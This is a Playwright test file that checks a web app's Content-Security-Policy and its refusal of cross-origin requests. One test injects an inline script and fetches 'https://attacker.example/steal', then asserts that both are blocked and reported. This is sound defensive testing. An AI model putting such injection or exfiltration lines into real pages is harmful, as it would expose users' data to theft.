import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { expect, test } from './fixture';
import { Dashboard } from './pages';

test.describe('content security policy', () => {
  test('is the same in the page and in the header, and the harness sees what it refuses', async ({ app: launcher }) => {
    const app = await launcher.open();
    const { page, server } = app;
    await expect(new Dashboard(page).root).toBeVisible();
    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    const header = (await fetch(`${server.url}/`)).headers;
    expect(header.get('content-security-policy')).toBe(`${meta}; frame-ancestors 'none'`);
    expect(header.get('x-content-type-options')).toBe('nosniff');

    // A script injected the way an attacker would must not run, and must be noticed.
    const ran = await page.evaluate(async () => {
      const s = document.createElement('script');
      s.textContent = 'window.__injected = true';
      document.body.append(s);
      // The policy refuses the request; only whether the script ran is the question.
      await fetch('https://attacker.example/steal').catch(() => undefined);
      return (window as unknown as { __injected?: boolean }).__injected === true;
    });
    expect(ran).toBe(false);
    await expect.poll(() => app.policyViolations.length).toBe(2);
    expect(app.policyViolations).toEqual([
      expect.stringMatching(/^script-src-elem refused inline/),
      expect.stringMatching(/^connect-src refused https:\/\/attacker\.example/),
    ]);
    // An inline script that was allowed would have run by the time its violation reached the harness.
    expect(await page.evaluate(() => (window as unknown as { __injected?: boolean }).__injected === true)).toBe(false);
    // Both were provoked on purpose; anything else would fail the run at close.
    app.policyViolations.length = 0;
  });
});

test.describe('requests from pages of other origins', () => {
  test('an image, a no-cors fetch and a no-cors post from another local origin are refused and recorded nowhere', async ({
    app,
  }) => {
    const opened = await app.open();
    await expect(new Dashboard(opened.page).root).toBeVisible();
    const base = opened.server.url;
    // Another server on this machine: the same site as the backend, another origin.
    const other = createServer((_req, res) =>
      res.writeHead(200, { 'content-type': 'text/html' }).end(`<!doctype html><script>
        const image = new Promise((done) => { const i = new Image(); i.onload = i.onerror = done; i.src = '${base}/v3/ping/?from=img'; });
        Promise.allSettled([
          image,
          fetch('${base}/v3/ping/?from=fetch', { mode: 'no-cors' }),
          fetch('${base}/api/4501/envelope/', { method: 'POST', mode: 'no-cors', body: '{}\\n{"type":"event"}\\n{}' }),
        ]).then(() => { document.title = 'sent'; });
      </script>`),
    );
    await new Promise<void>((done) => other.listen(0, '127.0.0.1', done));
    try {
      const foreign = await opened.context.newPage();
      const answers: number[] = [];
      foreign.on('response', (r) => {
        if (r.url().startsWith(base)) answers.push(r.status());
      });
      await foreign.goto(`http://127.0.0.1:${(other.address() as AddressInfo).port}/`);
      await expect(foreign).toHaveTitle('sent');
      expect(answers.every((status) => status === 403)).toBe(true);
      // The app's own pings and reports may come in meanwhile; the foreign ones are marked.
      expect(opened.server.records.pings.filter((p) => p.query.from)).toEqual([]);
      expect(opened.server.records.envelopes.filter((e) => Object.keys(e.header).length === 0)).toEqual([]);
    } finally {
      await new Promise((done) => other.close(done));
    }
  });
});
